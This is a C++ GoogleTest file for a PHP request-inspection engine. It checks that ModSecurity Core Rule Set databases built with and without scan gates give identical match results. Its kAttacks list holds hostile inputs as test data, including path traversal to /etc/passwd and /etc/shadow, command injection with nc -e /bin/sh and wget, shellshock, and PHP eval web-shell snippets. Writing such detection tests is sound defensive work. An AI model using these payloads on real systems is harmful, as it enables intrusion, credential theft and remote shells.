// The converted rule sets with and without scan gates give every call the same bit set: the
// pack zarn-crs writes (gated) and the same source with its gates turned off, each built by
// zarn-pack and loaded, over benign values, attacks, their fragments and random texts, as
// parameters and as the script name, through every function record.
#include <gtest/gtest.h>

#include <limits.h>

#include <string.h>
#include <sys/stat.h>

#include <future>
#include <random>
#include <set>
#include <string>
#include <vector>

#include "benign_values.h"
#include "core/detect/rule_matching.h"
#include "core/foundation/loadstore.h"
#include "core/rules/pd_database.h"
#include "test_support.h"
#include "zarn/context.h"
#include "zarn/detect.h"
#include "zarn/params.h"
#include "zarn/rules.h"

namespace {

const char kDebianRules[] = "/usr/share/modsecurity-crs/rules";

bool is_dir(const std::string &p)
{
    struct stat st;
    return stat(p.c_str(), &st) == 0 && S_ISDIR(st.st_mode);
}

std::vector<const uint8_t *> g_records;
void collect(const char *, const void *, int, int, const void *record)
{
    g_records.push_back(static_cast<const uint8_t *>(record));
}

// Texts that reach the gated expressions' bytes: the rule set's own attack forms, and their
// pieces cut and joined at random.
const char *const kAttacks[] = {
    "../../../../etc/passwd", "..\\..\\windows\\win.ini", "%2e%2e%2fetc%2fpasswd", "file:///etc/shadow",
    "http://203.0.113.7/x.txt?", "127.0.0.1; cat /etc/passwd", "a|id", "x && wget http://e.x/s", "$(id)",
    "`uname -a`", "${IFS}cat${IFS}/etc/passwd", "<(id)", "() { :; }; /bin/bash -c id", "a=1;ls -la",
    "cmd.exe /c dir", "powershell -EncodedCommand AAA", "for /f %i in ('dir') do echo %i", "; nc -e /bin/sh 1 2",
    "system($_GET['c']); phpinfo();", "<?php eval($_POST[1]); ?>", "O:8:\"stdClass\":1:{s:1:\"a\";i:1;}",
    "php://filter/convert.base64-encode/resource=index.php", "__halt_compiler()", "$x = base64_decode($y);",
    "eval(gzinflate(str_rot13($a)));", "assert ( $_REQUEST [ 'x' ] )", "{${phpinfo()}}", "=id", "\nid",
    "\r\nwhoami", "a;/usr/bin/id", "/bin/c?t /e*c/p?sswd", "c\\a\\t /etc/passwd", "a%0aid", "x%7cid",
    ".htaccess", "/.git/config", "wp-config.php", "$HOME", "${PATH}", "a>(id)", "(  ) { x; }",
};

std::vector<std::string> texts()
{
    std::vector<std::string> t = crsbench::benign_values(1500);
    for (const char *a : kAttacks)
        t.push_back(a);
    std::mt19937 rng(20261221);
    const std::string alphabet = "abcdefghijklmnopqrstuvwxyzIDCATPHP0123456789 ;|&$(){}<>`'\"=/\\.-_*?!#%+,:@[]\n\r\t";
    for (int i = 0; i < 3000; ++i) {
        std::string s;
        size_t n = rng() % 40;
        for (size_t k = 0; k < n; ++k) {
            unsigned r = rng() % 16;
            if (r == 0)
                s += (char)(rng() % 256);  // any byte, NUL and 0x80 up included
            else if (r < 5)
                s += kAttacks[rng() % (sizeof kAttacks / sizeof *kAttacks)];
            else
                s += alphabet[rng() % alphabet.size()];
        }
        t.push_back(s);
    }
    return t;
}

// Every record's bit set over every text as parameter 0 (and 1) and as the script name.
std::vector<std::vector<uint64_t>> bit_sets(const std::string &db, const std::vector<std::string> &all)
{
    zt::TempDir absent;
    std::string none = absent / "absent.rules.v2";
    zarn_pd_database_deinit();
    zarn_pd_set_v2_database_paths(db.c_str(), none.c_str());
    EXPECT_EQ(zarn_pd_database_init(), 1);
    g_records.clear();
    zarn_pd_database_func_foreach(collect);
    EXPECT_GE(g_records.size(), 4u);
    // Records of one kind of function scan the same databases: one of each is enough.
    std::set<std::vector<uint64_t>> kinds;
    std::vector<const uint8_t *> records;
    for (const uint8_t *r : g_records) {
        std::vector<uint64_t> key;
        for (uint64_t f = PD_REC_FLAGS; f <= PD_REC_PARAM1_DB_OFF; f += 8)
            key.push_back(load_u64(r + f));
        if (kinds.insert(key).second)
            records.push_back(r);
    }
    std::vector<std::vector<uint64_t>> out;
    for (const std::string &text : all) {
        for (const uint8_t *record : records) {
            zarn_free_func_params_new();
            EXPECT_EQ(zarn_add_func_param_new(text.data(), text.size(), nullptr), 0);
            EXPECT_EQ(zarn_add_func_param_new(text.data(), text.size(), nullptr), 0);
            std::string script = text.size() < sizeof cur_php_fname - 1 ? text : "/var/www/index.php";
            if (script.find('\0') != std::string::npos)
                script = "/var/www/index.php";
            memcpy(cur_php_fname, script.c_str(), script.size() + 1);
            cur_php_fname_len = script.size();
            pd_match_bits scanned;
            // The lowest level: every condition is judged, whatever level it serves.
            pd_match_scan(record, "", 0, INT32_MIN, &scanned);
            out.emplace_back(scanned.bits, scanned.bits + scanned.words);
        }
    }
    zarn_free_func_params_new();
    cur_php_fname[0] = '\0';
    cur_php_fname_len = 0;
    zarn_pd_database_deinit();
    return out;
}

void check_rules(const std::string &rules)
{
    zt::TempDir out;
    zt::RunResult c = zt::run({ZARN_CRS, "-q", rules, out / "gated.yaml"});
    ASSERT_EQ(c.status, 0) << c.out << c.err;
    std::string src = zt::read_file(out / "gated.yaml");
    size_t at = src.find("scan_gates: true");
    ASSERT_NE(at, std::string::npos);
    zt::write_file(out / "plain.yaml", src.replace(at, 16, "scan_gates: false"));
    std::string dbs[2];
    const char *names[2] = {"gated", "plain"};
    // The two builds side by side: each compiles the same patterns for seconds.
    std::future<zt::RunResult> builds[2];
    for (int i = 0; i < 2; ++i) {
        std::string yaml = out / (std::string(names[i]) + ".yaml"), root = out / names[i];
        builds[i] = std::async(std::launch::async, [yaml, root] { return zt::run({ZARN_PACK, yaml, root}); });
        dbs[i] = root + "/usr/share/zarn-php-opts/.rules.v2";
    }
    for (std::future<zt::RunResult> &b : builds) {
        zt::RunResult p = b.get();
        ASSERT_EQ(p.status, 0) << p.out << p.err;
    }
    std::string gated = zt::read_file(dbs[0]), plain = zt::read_file(dbs[1]);
    ASSERT_GE(gated.size(), (size_t)PD_HDR_SIZE);
    EXPECT_TRUE(load_u64(reinterpret_cast<const uint8_t *>(gated.data()) + PD_HDR_VERSION) & PD_DB_VERSION_GATES);
    EXPECT_FALSE(load_u64(reinterpret_cast<const uint8_t *>(plain.data()) + PD_HDR_VERSION) & PD_DB_VERSION_GATES);

    std::vector<std::string> all = texts();
    std::vector<std::vector<uint64_t>> with = bit_sets(dbs[0], all), without = bit_sets(dbs[1], all);
    ASSERT_EQ(with.size(), without.size());
    size_t per_text = with.size() / all.size(), differ = 0;
    std::set<std::vector<uint64_t>> distinct;
    for (size_t i = 0; i < with.size(); ++i) {
        if (with[i] != without[i] && differ++ < 5)
            ADD_FAILURE() << "record " << i % per_text << " differs over text: " << all[i / per_text];
        distinct.insert(with[i]);
    }
    EXPECT_EQ(differ, 0u);
    // Not a comparison of empty answers: the texts set many different conditions.
    EXPECT_GT(distinct.size(), 50u);
}

TEST(CrsGates, DebianRuleSetAnswersAsWithoutGates)
{
    if (!is_dir(kDebianRules))
        GTEST_SKIP() << kDebianRules << " is not there (the modsecurity-crs package)";
    check_rules(kDebianRules);
}

TEST(CrsGates, Release4AnswersAsWithoutGates)
{
    const char *dir = getenv("ZARN_TEST_CRS4_RULES");
    if (!dir || !*dir || !is_dir(dir))
        GTEST_SKIP() << "ZARN_TEST_CRS4_RULES does not name a rules folder of release 4";
    check_rules(dir);
}

}  // namespace
